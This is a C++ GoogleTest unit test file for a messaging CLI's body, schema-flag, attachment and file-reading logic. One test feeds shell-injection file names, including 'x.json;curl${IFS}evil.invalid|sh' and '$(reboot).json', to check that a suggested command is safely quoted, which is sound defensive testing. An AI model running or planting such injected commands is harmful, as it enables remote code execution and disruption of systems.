#include "cli/bodies.hpp"

#include <gtest/gtest.h>
#ifndef _WIN32
#include <sys/stat.h>
#include <unistd.h>
#endif

#include <filesystem>
#include <fstream>
#include <optional>
#include <string>
#include <thread>
#include <vector>

#include "support/encoding.hpp"
#include "testkit/tempdir.hpp"

namespace parlora::cli {
namespace {

using testkit::TempDir;

constexpr const char* kNoFlags = "provide flags (--content/--attachment + recipient) or --body/--file";
constexpr const char* kMissing = "No such file or directory";

std::string compact(const json::Value& v) {
  auto text = json::toCompact(v);
  return text ? *text : "<unwritable: " + text.error().text() + ">";
}

// "ok: <compact JSON>" or "error: <text>", so one golden string covers both.
std::string outcome(const Result<json::Value>& r) {
  return r ? "ok: " + compact(*r) : "error: " + r.error().text();
}

std::vector<std::string> keys(const json::Value& v) {
  std::vector<std::string> out;
  for (const json::Member& m : v.asObject()) out.push_back(m.key);
  return out;
}

// --- readBody --------------------------------------------------------------

struct BodyCase {
  const char* name;
  std::string body;
  std::optional<std::string> fileContent;  // written to a temp file passed as --file
  std::string want;                        // outcome(); "error: invalid JSON body: *" matches a prefix
};

void expectOutcome(const std::string& got, const std::string& want, const char* name) {
  if (want.ends_with('*')) {
    const std::string prefix = want.substr(0, want.size() - 1);
    EXPECT_TRUE(got.starts_with(prefix) && got.size() > prefix.size()) << name << ": " << got;
  } else {
    EXPECT_EQ(got, want) << name;
  }
}

TEST(ReadBody, TextsAndFiles) {
  const std::string nbsp = "\u00a0";
  const std::vector<BodyCase> cases = {
      {"blank body alone", "   ", std::nullopt, "error: --body or --file is required"},
      {"nothing at all", "", std::nullopt, "error: --body or --file is required"},
      {"blank body does not conflict", "  ", R"({"a":1})", R"(ok: {"a":1})"},
      {"empty file", "", "", "error: --file FILE is empty"},
      {"file of line feeds", "", "\n\n\n", "error: --file FILE holds only white space"},
      {"file of unicode spaces", "", nbsp + "\u2003", "error: --file FILE holds only white space"},
      {"body framed by blanks", " \t{\"a\":1}\n ", std::nullopt, R"(ok: {"a":1})"},
      {"file with final line feed", "", "{\"a\":1}\n", R"(ok: {"a":1})"},
      {"body framed by U+00A0", nbsp + R"({"a":1})" + nbsp, std::nullopt, R"(ok: {"a":1})"},
      {"file framed by U+00A0", "", nbsp + R"({"a":1})" + nbsp,
       "error: invalid JSON body: invalid character '\\u00a0' looking for beginning of value at line 1, column 1"},
      {"file with byte-order mark", "", "\xEF\xBB\xBF{\"a\":1}",
       "error: invalid JSON body: invalid character '\\ufeff' looking for beginning of value at line 1, column 1"},
      {"array", "[1,2]", std::nullopt, "error: invalid JSON body: expected an object, got array"},
      {"string", R"("x")", std::nullopt, "error: invalid JSON body: expected an object, got string"},
      {"number", "42", std::nullopt, "error: invalid JSON body: expected an object, got number"},
      {"boolean", "true", std::nullopt, "error: invalid JSON body: expected an object, got boolean"},
      {"array in a file", "", "[]", "error: invalid JSON body: expected an object, got array"},
      {"empty object", "{}", std::nullopt, "ok: {}"},
      {"text after the value", R"({"a":1} {"b":2})", std::nullopt,
       "error: invalid JSON body: invalid character '{' after top-level value at line 1, column 9"},
      {"syntax error", R"({"a":)", std::nullopt,
       "error: invalid JSON body: unexpected end of JSON input at line 1, column 6"},
      {"syntax error in a file", "", "{\n  \"name\": \"caf\u00e9\",\n  \"size\": }\n",
       "error: invalid JSON body: invalid character '}' looking for beginning of value at line 3, column 11"},
      {"number beyond a double", R"({"a":1e400})", std::nullopt,
       "error: invalid JSON body: number 1e400 is out of range"},
      {"null", "null", std::nullopt, "ok: null"},
      {"null in a file", "", "null\n", "ok: null"},
      {"duplicate keys, last wins", R"({"a":1,"a":2})", std::nullopt, R"(ok: {"a":2})"},
      {"2^53+1 rounds to 2^53", R"({"n":9007199254740993})", std::nullopt, R"(ok: {"n":9007199254740992})"},
      {"invalid UTF-8 becomes U+FFFD", "{\"s\":\"a\xFFz\"}", std::nullopt, "ok: {\"s\":\"a\uFFFDz\"}"},
      {"nested values kept", R"({"b":{"y":[1,true,null],"x":"s"},"a":-0.5})", std::nullopt,
       R"(ok: {"a":-0.5,"b":{"x":"s","y":[1,true,null]}})"},
  };
  TempDir dir;
  for (const BodyCase& c : cases) {
    const std::string file = c.fileContent ? dir.write("body.json", *c.fileContent) : "";
    std::string want = c.want;
    if (const size_t at = want.find("FILE"); at != std::string::npos) want.replace(at, 4, file);
    expectOutcome(outcome(readBody(c.body, file)), want, c.name);
  }
}

TEST(ReadBody, ObjectMembersAreNormalized) {
  auto body = readBody(R"({"b":1,"a":2,"b":3})", "");
  ASSERT_TRUE(body) << body.error().text();
  EXPECT_EQ(keys(*body), (std::vector<std::string>{"a", "b"}));
  EXPECT_EQ(body->find("b")->asDouble(), 3);
}

TEST(ReadBody, FaultsInStepOrder) {
  TempDir dir;
  const std::string missing = (dir.path() / "missing.json").string();
  const std::string notJSON = dir.write("bad.json", "{bad");
  struct Case {
    const char* name;
    std::string body, file, want;
  } cases[] = {
      // The conflict is found before the file is opened, so a missing file does not matter.
      {"conflict before reading", R"({"a":1})", missing, "use either --body or --file, not both"},
      {"conflict with bad JSON", "{bad", notJSON, "use either --body or --file, not both"},
      {"missing file", "", missing, "read --file: " + missing + ": " + kMissing},
      {"missing file, blank body", " \n", missing, "read --file: " + missing + ": " + kMissing},
      {"a directory", "", dir.path().string(), "read --file: " + dir.path().string() + ": Is a directory"},
  };
  for (const Case& c : cases) {
    auto body = readBody(c.body, c.file);
    ASSERT_FALSE(body) << c.name;
    EXPECT_EQ(body.error().text(), c.want) << c.name;
  }
}

// --- --schema / --data ---------------------------------------------------

TEST(ReadJSONObjectFlag, Values) {
  struct Case {
    std::string value;
    std::string want;  // "none", the compact object, or "error: ..." (a trailing * matches a prefix)
  } cases[] = {
      {"", "none"},
      {"null", "none"},
      {" null\n", "none"},
      {"{}", "{}"},
      {R"({"type":"object","a":1,"a":2})", R"({"a":2,"type":"object"})"},
      {"[1]", "error: invalid --schema JSON: expected an object, got array"},
      {R"("s")", "error: invalid --schema JSON: expected an object, got string"},
      {"{bad",
       "error: invalid --schema JSON: invalid character 'b' looking for beginning of object key string at line 1, "
       "column 2"},
      {"   ", "error: invalid --schema JSON: unexpected end of JSON input at line 1, column 4"},  // not empty: parsed
      {"\u00a0{}",
       "error: invalid --schema JSON: invalid character '\\u00a0' looking for beginning of value at line 1, column 1"},
      {"{\n\"type\": \"object\",\n\"required\": [\"a\" \"b\"]}",
       "error: invalid --schema JSON: invalid character '\"' after array element at line 3, column 18"},
  };
  for (const Case& c : cases) {
    auto got = readJSONObjectFlag(c.value, "--schema");
    std::string text;
    if (!got) {
      text = "error: " + got.error().text();
    } else {
      text = *got ? compact(json::Value(**got)) : "none";
    }
    expectOutcome(text, c.want, c.value.c_str());
  }
  auto data = readJSONObjectFlag("[]", "--data");
  ASSERT_FALSE(data);
  EXPECT_EQ(data.error().text(), "invalid --data JSON: expected an object, got array");
}

TEST(ReadJSONObjectFlag, AFileNameGetsAHint) {
  TempDir dir;
  const std::string existing = dir.write("schema", "{}");
  // The hint's command for `value`, or "" when there is none.
  const auto hint = [](const std::string& value) -> std::string {
    auto got = readJSONObjectFlag(value, "--schema");
    EXPECT_FALSE(got) << value;
    if (got) return "?";
    const std::string text = got.error().text();
    EXPECT_TRUE(text.starts_with("invalid --schema JSON: ")) << text;
    const std::string before = " (the flag takes JSON text; for a file's content, write ";
    const size_t at = text.find(before);
    if (at == std::string::npos) return "";
    EXPECT_TRUE(text.ends_with(")")) << text;
    return text.substr(at + before.size(), text.size() - at - before.size() - 1);
  };
  // The temporary file's path as the hint quotes it (on Windows it holds a backslash).
  const bool plain = existing.find_first_not_of("abcdefghijklmnopqrstuvwxyzABCDEFGHIJKLMNOPQRSTUVWXYZ0123456789"
                                                "@%+=:,./_-") == std::string::npos;
  const std::string catExisting = "--schema \"$(cat " + (plain ? existing : "'" + existing + "'") + ")\"";
  struct Case {
    std::string value;
    std::string want;
  } cases[] = {
      {"schema.json", R"x(--schema "$(cat schema.json)")x"},
      {"./schemas/leads", R"x(--schema "$(cat ./schemas/leads)")x"},
      {existing, catExisting},
      // "@file" names the file.
      {"@schema.json", R"x(--schema "$(cat schema.json)")x"},
      {"@" + existing, catExisting},
      // Quoted for the shell: the suggested command runs nothing else.
      {"x.json;curl${IFS}evil.invalid|sh", R"x(--schema "$(cat 'x.json;curl${IFS}evil.invalid|sh')")x"},
      {"it's.json", R"x(--schema "$(cat 'it'\''s.json')")x"},
      {"$(reboot).json", R"x(--schema "$(cat '$(reboot).json')")x"},
      {"a`b`.json", R"x(--schema "$(cat 'a`b`.json')")x"},
      {"-n.json", R"x(--schema "$(cat ./-n.json)")x"},
      {"{\"type\": object}", ""},
      {"nonsense", ""},
      {"not json.", ""},
  };
  for (const Case& c : cases) EXPECT_EQ(hint(c.value), c.want) << c.value;
}

// --- imageMIME and the attachment file name --------------------------------

TEST(ImageMIME, FromTheExtension) {
  struct Case {
    const char* path;
    const char* want;
  } cases[] = {
      {"shot.PNG", "image/png"},     {"a.png", "image/png"},
      {"anim.gif", "image/gif"},     {"x.GiF", "image/gif"},
      {"p.webp", "image/webp"},      {"C:\\pics\\x.webp", "image/webp"},
      {"photo.jpg", "image/jpeg"},   {"photo.jpeg", "image/jpeg"},
      {"noext", "image/jpeg"},       {"", "image/jpeg"},
      {"dir.gif\\pic", "image/jpeg"}, {"dir.png/pic", "image/jpeg"},
      {".png", "image/png"},         {"a.png.txt", "image/jpeg"},
      {"a.tar.gif", "image/gif"},    {"trailing.", "image/jpeg"},
      {"x.png ", "image/jpeg"},      {"dir/x.png/", "image/jpeg"},
  };
  for (const Case& c : cases) EXPECT_EQ(imageMIME(c.path), c.want) << c.path;
}

TEST(AttachmentFilename, LastElement) {
  struct Case {
    const char* path;
    const char* want;
  } cases[] = {
      {"plain.png", "plain.png"},
      {"/abs/dir/y.png", "y.png"},
      {"a/b\\c.png", "c.png"},
      {"C:\\pics\\x.webp", "x.webp"},
      {"C:x.png", "x.png"},
      {"c:/pics/z.gif", "z.gif"},
      {"dir/", "dir"},
      {"dir\\\\//", "dir"},
      {"\\\\host\\share\\p.png", "p.png"},
      {"//host/share/sub/q.gif", "q.gif"},
      {"\\\\host\\share", ""},
      {"\\\\host\\share\\", ""},
      {"/", ""},
      {"a,b.png", "a,b.png"},
      {"1:x.png", "1:x.png"},  // only a letter makes a drive
  };
  for (const Case& c : cases) EXPECT_EQ(attachmentFilename(c.path), c.want) << c.path;
}

// --- attachmentFromPath and reading files ---------------------------------

TEST(AttachmentFromPath, EncodesTheWholeFile) {
  TempDir dir;
  std::string allBytes;
  for (int i = 0; i < 256; ++i) allBytes += static_cast<char>(i);
  struct Case {
    std::string name, content, wantData;
  } cases[] = {
      {"empty.png", "", ""},
      {"one.png", "A", "QQ=="},
      {"two.png", "AB", "QUI="},
      {"three.png", "ABC", "QUJD"},
      {"all.png", allBytes, encoding::base64(allBytes)},
  };
  for (const Case& c : cases) {
    const std::string path = dir.write(c.name, c.content);
    auto a = attachmentFromPath(path);
    ASSERT_TRUE(a) << a.error().text();
    EXPECT_EQ(keys(*a), (std::vector<std::string>{"data", "filename", "mimetype"}));
    EXPECT_EQ(a->find("data")->asString(), c.wantData) << c.name;
    EXPECT_EQ(a->find("filename")->asString(), c.name);
    EXPECT_EQ(a->find("mimetype")->asString(), "image/png");
  }
  EXPECT_EQ(outcome(attachmentFromPath(dir.write("sub/shot.GIF", "hi"))),
            R"(ok: {"data":"aGk=","filename":"shot.GIF","mimetype":"image/gif"})");
}

TEST(AttachmentFromPath, BackslashInTheNameOfARealFile) {
  TempDir dir;
  // On this system a backslash is an ordinary byte of a file name: the file is
  // opened as given, but its name is cut at the backslash.
  const std::string path = dir.write("pics\\x.webp", "xyz");
  EXPECT_EQ(outcome(attachmentFromPath(path)), R"(ok: {"data":"eHl6","filename":"x.webp","mimetype":"image/webp"})");
}

TEST(AttachmentFromPath, ReadFaults) {
  TempDir dir;
  const std::string missing = (dir.path() / "missing.png").string();
  EXPECT_EQ(outcome(attachmentFromPath(missing)), "error: read --attachment " + missing + ": " + kMissing);
  EXPECT_EQ(outcome(attachmentFromPath("missing.png")),
            std::string("error: read --attachment missing.png: ") + kMissing);
  EXPECT_EQ(outcome(attachmentFromPath(dir.path().string())),
            "error: read --attachment " + dir.path().string() + ": Is a directory");
}

TEST(ReadWholeFile, LargeFileRoundTrips) {
  TempDir dir;
  std::string big(3 * 1024 * 1024 + 7, '\0');
  for (size_t i = 0; i < big.size(); ++i) big[i] = static_cast<char>((i * 131) ^ (i >> 9));
  const std::string path = dir.write("big.png", big);
  auto read = readWholeFile(path);
  ASSERT_TRUE(read);
  EXPECT_TRUE(*read == big);
  auto a = attachmentFromPath(path);
  ASSERT_TRUE(a);
  EXPECT_TRUE(a->find("data")->asString() == encoding::base64(big));
}

TEST(ReadWholeFile, FilesWithoutAKnownSize) {
#ifdef _WIN32
  GTEST_SKIP() << "reads /proc and /dev/null, which Windows lacks";
#endif
  // /proc files report size 0 but have content; it must be read all the same.
  auto status = readWholeFile("/proc/self/status");
  ASSERT_TRUE(status) << status.error().text();
  EXPECT_NE(status->view().find("Name:"), std::string::npos);
  auto empty = readWholeFile("/dev/null");
  ASSERT_TRUE(empty);
  EXPECT_EQ(*empty, "");
}

#ifndef _WIN32
// Writes `content` into a new FIFO from another thread while `read` reads it.
template <class Read>
auto readThroughFIFO(const TempDir& dir, const std::string& content, Read read) {
  const std::string fifo = (dir.path() / "through.fifo").string();
  std::filesystem::remove(fifo);
  EXPECT_EQ(mkfifo(fifo.c_str(), 0600), 0);
  std::thread writer([&] {
    std::ofstream out(fifo, std::ios::binary);
    out << content;
  });
  auto result = read(fifo);
  writer.join();
  return result;
}

#endif

TEST(ReadWholeFile, FIFOWithAWriter) {
#ifdef _WIN32
  GTEST_SKIP() << "needs a FIFO (mkfifo), which Windows lacks";
#else
  TempDir dir;
  // Longer than the pipe buffer and than one encoding chunk, and not a
  // multiple of 3: the reads come back short and padding must come last.
  std::string content(1024 * 1024 + 1, '\0');
  for (size_t i = 0; i < content.size(); ++i) content[i] = static_cast<char>(i * 7 + (i >> 12));
  auto read = readThroughFIFO(dir, content, [](const std::string& p) { return readWholeFile(p); });
  ASSERT_TRUE(read) << read.error().text();
  EXPECT_TRUE(*read == content);
  auto a = readThroughFIFO(dir, content, [](const std::string& p) { return attachmentFromPath(p); });
  ASSERT_TRUE(a) << a.error().text();
  EXPECT_TRUE(a->find("data")->asString() == encoding::base64(content));
  EXPECT_EQ(a->find("filename")->asString(), "through.fifo");
#endif
}

// A file that cannot be read is named in the error with the flag that gave it.
TEST(ReadWholeFile, UnreadableBodyOrAttachment) {
#ifdef _WIN32
  GTEST_SKIP() << "Windows has no mode bits that keep the owner from reading a file";
#else
  if (geteuid() == 0) GTEST_SKIP() << "runs as root, which reads files without permission; run as another user";
  TempDir dir;
  struct Case {
    const char* name;
    const char* content;
    std::string (*read)(const std::string& file);
    std::string before;  // what the error says before the file's path
  } cases[] = {
      {"secret.json", "{}", [](const std::string& f) { return outcome(readBody("", f)); }, "read --file: "},
      {"locked.png", "x", [](const std::string& f) { return outcome(attachmentFromPath(f)); },
       "read --attachment "},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string file = dir.write(c.name, c.content);
    ASSERT_EQ(chmod(file.c_str(), 0), 0);
    EXPECT_EQ(c.read(file), "error: " + c.before + file + ": Permission denied");
  }
#endif
}

// What is read of files is bounded, the whole of a --file and the
// attachments of one message together, whether the size is known up front
// (a regular file) or only as the bytes come (a pipe, a device).
TEST(ReadWholeFile, FilesAreReadOnlyUpToTheBound) {
  TempDir dir;
  const std::string json = R"({"a":"0123456789"})";
  const std::string file = dir.write("body.json", json);
  EXPECT_EQ(outcome(readBody("", file, json.size())), R"(ok: {"a":"0123456789"})");
  EXPECT_EQ(outcome(readBody("", file, json.size() - 1)),
            "error: read --file: " + file + ": larger than " + std::to_string(json.size() - 1) + " bytes");
  const std::string a = dir.write("a.png", std::string(600, 'a'));
  const std::string b = dir.write("b.png", std::string(400, 'b'));
  const std::string c = dir.write("c.png", std::string(401, 'c'));
  EXPECT_TRUE(attachmentFromPath(a, 600));
  EXPECT_EQ(outcome(attachmentFromPath(a, 599)), "error: read --attachment " + a + ": larger than 599 bytes");
  EXPECT_TRUE(readSendMessageBody({.attachment = {a, b}}, 1000));
  EXPECT_EQ(outcome(readSendMessageBody({.attachment = {a, c}}, 1000)),
            "error: read --attachment " + c + ": the attachments together are larger than 1000 bytes");
  EXPECT_EQ(outcome(readSendMessageBody({.file = file}, 10)),
            "error: read --file: " + file + ": larger than 10 bytes");
#ifndef _WIN32
  EXPECT_EQ(outcome(readBody("", "/dev/zero", size_t{1} << 20)),
            "error: read --file: /dev/zero: larger than 1 MiB");
  EXPECT_EQ(outcome(attachmentFromPath("/dev/zero", size_t{3} << 20)),
            "error: read --attachment /dev/zero: larger than 3 MiB");
  auto fifo = readThroughFIFO(dir, json, [&](const std::string& p) { return readWholeFile(p, json.size() - 1); });
  ASSERT_FALSE(fifo);
  EXPECT_EQ(fifo.error().text(), "larger than " + std::to_string(json.size() - 1) + " bytes");
  auto whole = readThroughFIFO(dir, json, [&](const std::string& p) { return readWholeFile(p, json.size()); });
  ASSERT_TRUE(whole) << whole.error().text();
  EXPECT_EQ(*whole, json);
#endif
}

// --- readSendMessageBody -----------------------------------------------------

struct SendCase {
  const char* name;
  SendMessageFlags flags;
  std::string want;  // outcome(); a trailing * matches a prefix
};

TEST(ReadSendMessageBody, FlagBuiltBodies) {
  const std::vector<SendCase> cases = {
      {"no flag at all", {}, std::string("error: ") + kNoFlags},
      {"blank content sets nothing", {.content = "   "}, std::string("error: ") + kNoFlags},
      {"start-agent false sets nothing", {.startAgent = false}, std::string("error: ") + kNoFlags},
      {"blank agent options set nothing",
       {.agentId = " ", .agentStatus = "\u00a0"},
       std::string("error: ") + kNoFlags},
      {"a lone timezone is enough", {.timezone = "UTC"}, R"(ok: {"timezone":"UTC"})"},
      {"recipient tested as given", {.recipient = " "}, R"(ok: {"recipient":" "})"},
      {"content kept untrimmed", {.content = "  hi  "}, R"(ok: {"content":"  hi  "})"},
      {"one date is a string", {.date = {"2024-05-01"}}, R"(ok: {"date":"2024-05-01"})"},
      {"two dates are an array",
       {.date = {"2024-05-01", "2024-05-08"}},
       R"(ok: {"date":["2024-05-01","2024-05-08"]})"},
      {"dates keep blanks and order",
       {.date = {"2025-01-02", " 2025-01-01", "2025-01-02"}},
       R"(ok: {"date":["2025-01-02"," 2025-01-01","2025-01-02"]})"},
      {"repeat trimmed", {.repeat = " weekly "}, R"(ok: {"repeat":"weekly"})"},
      {"repeat object",
       {.repeat = R"( {"interval":2,"frequency":"weekly"} )"},
       R"(ok: {"repeat":{"frequency":"weekly","interval":2}})"},
      {"repeat array stays a string", {.repeat = "[1]"}, R"(ok: {"repeat":"[1]"})"},
      {"repeat other JSON stays a string", {.repeat = R"("x")"}, R"(ok: {"repeat":"\"x\""})"},
      {"blank repeat sets nothing", {.recipient = "r", .repeat = "  "}, R"(ok: {"recipient":"r"})"},
      {"bad repeat", {.repeat = "{bad"}, "error: invalid --repeat JSON: *"},
      {"repeat with trailing text", {.repeat = R"({"a":1} x)"}, "error: invalid --repeat JSON: *"},
      {"start-agent", {.startAgent = true}, R"(ok: {"start_agent":true})"},
      {"agent options untrimmed",
       {.agentId = " ag ", .agentStatus = "DRAFT "},
       R"(ok: {"agent_id":" ag ","agent_status":"DRAFT "})"},
      {"values are not checked",
       {.content = "x", .recipient = "not a phone", .time = "25:99", .agentStatus = "WHATEVER"},
       R"(ok: {"agent_status":"WHATEVER","content":"x","recipient":"not a phone","time":"25:99"})"},
  };
  for (const SendCase& c : cases) expectOutcome(outcome(readSendMessageBody(c.flags)), c.want, c.name);
}

TEST(ReadSendMessageBody, EveryMemberInOrder) {
  TempDir dir;
  const SendMessageFlags flags{
      .content = "hi",
      .recipient = "123",
      .sender = "s",
      .date = {"2024-05-01", "2024-05-08"},
      .time = "10:00",
      .timezone = "UTC",
      .repeat = R"({"frequency":"weekly","interval":2})",
      .attachment = {dir.write("p.png", "hi"), dir.write("q", "")},
      .startAgent = true,
      .agentId = "ag",
      .agentStatus = "AUTO",
  };
  auto body = readSendMessageBody(flags);
  ASSERT_TRUE(body) << body.error().text();
  EXPECT_EQ(keys(*body), (std::vector<std::string>{"content", "recipient", "sender", "date", "time", "timezone",
                                                   "repeat", "attachments", "start_agent", "agent_id",
                                                   "agent_status"}));
  // The table the manual page lists agrees: every member, in order, with a
  // JSON type it documents; so does a body whose date and repeat are strings.
  SendMessageFlags single = flags;
  single.date = {"2024-05-01"};
  single.repeat = "weekly";
  for (const json::Value& built : {*body, *readSendMessageBody(single)}) {
    const json::Object& members = built.asObject();
    ASSERT_EQ(members.size(), std::size(kSendMessageMembers));
    for (size_t i = 0; i < members.size(); ++i) {
      const FlagMember& documented = kSendMessageMembers[i];
      EXPECT_EQ(members[i].key, documented.key);
      EXPECT_NE(documented.type.find(json::kindName(members[i].value.kind())), std::string_view::npos)
          << documented.key << " is " << json::kindName(members[i].value.kind()) << ", documented as "
          << documented.type;
    }
  }
  EXPECT_EQ(compact(*body),
            R"({"agent_id":"ag","agent_status":"AUTO","attachments":[{"data":"aGk=","filename":"p.png",)"
            R"("mimetype":"image/png"},{"data":"","filename":"q","mimetype":"image/jpeg"}],"content":"hi",)"
            R"("date":["2024-05-01","2024-05-08"],"recipient":"123","repeat":{"frequency":"weekly","interval":2},)"
            R"("sender":"s","start_agent":true,"time":"10:00","timezone":"UTC"})");
}

TEST(ReadSendMessageBody, BodyOrFileWins) {
  TempDir dir;
  const std::string missing = (dir.path() / "a.png").string();
  const std::string blankFile = dir.write("blank.json", " \n\t\n");
  const std::string bodyFile = dir.write("body.json", "{\"content\":\"from file\"}\n");
  const std::vector<SendCase> cases = {
      // The body is taken whole; no per-field flag is read and no attachment opened.
      {"body beats flags",
       {.content = "ignored", .repeat = "{bad", .body = R"({"content":"x"})", .attachment = {missing}},
       R"(ok: {"content":"x"})"},
      {"file beats flags", {.recipient = "r", .file = bodyFile, .attachment = {missing}},
       R"(ok: {"content":"from file"})"},
      {"null body", {.content = "x", .body = "null"}, "ok: null"},
      {"array body", {.body = "[1]"}, "error: invalid JSON body: expected an object, got array"},
      {"bad body beats bad repeat", {.repeat = "{bad", .body = "{x"}, "error: invalid JSON body: *"},
      {"blank file falls back to flags",
       {.content = "hi", .recipient = "123", .file = blankFile},
       R"(ok: {"content":"hi","recipient":"123"})"},
      {"blank file and no flags", {.file = blankFile}, std::string("error: ") + kNoFlags},
      {"blank body and no flags", {.body = " \u00a0 "}, std::string("error: ") + kNoFlags},
  };
  for (const SendCase& c : cases) expectOutcome(outcome(readSendMessageBody(c.flags)), c.want, c.name);
}

TEST(ReadSendMessageBody, FaultOrder) {
  TempDir dir;
  const std::string first = (dir.path() / "first.png").string();
  const std::string second = (dir.path() / "second.png").string();
  const std::string good = dir.write("good.png", "x");
  const std::string missingFile = (dir.path() / "body.json").string();
  const std::vector<SendCase> cases = {
      {"conflict before anything", {.repeat = "{bad", .body = "{}", .file = missingFile},
       "error: use either --body or --file, not both"},
      {"unreadable file before flags", {.repeat = "{bad", .file = missingFile},
       "error: read --file: " + missingFile + ": " + kMissing},
      {"bad repeat before attachments", {.repeat = "{bad", .attachment = {first}},
       "error: invalid --repeat JSON: *"},
      {"first unreadable attachment", {.attachment = {good, first, second}},
       "error: read --attachment " + first + ": " + kMissing},
      {"attachment path as given, commas kept", {.content = "x", .attachment = {"no,such.png"}},
       std::string("error: read --attachment no,such.png: ") + kMissing},
  };
  for (const SendCase& c : cases) expectOutcome(outcome(readSendMessageBody(c.flags)), c.want, c.name);
}

}  // namespace
}  // namespace parlora::cli
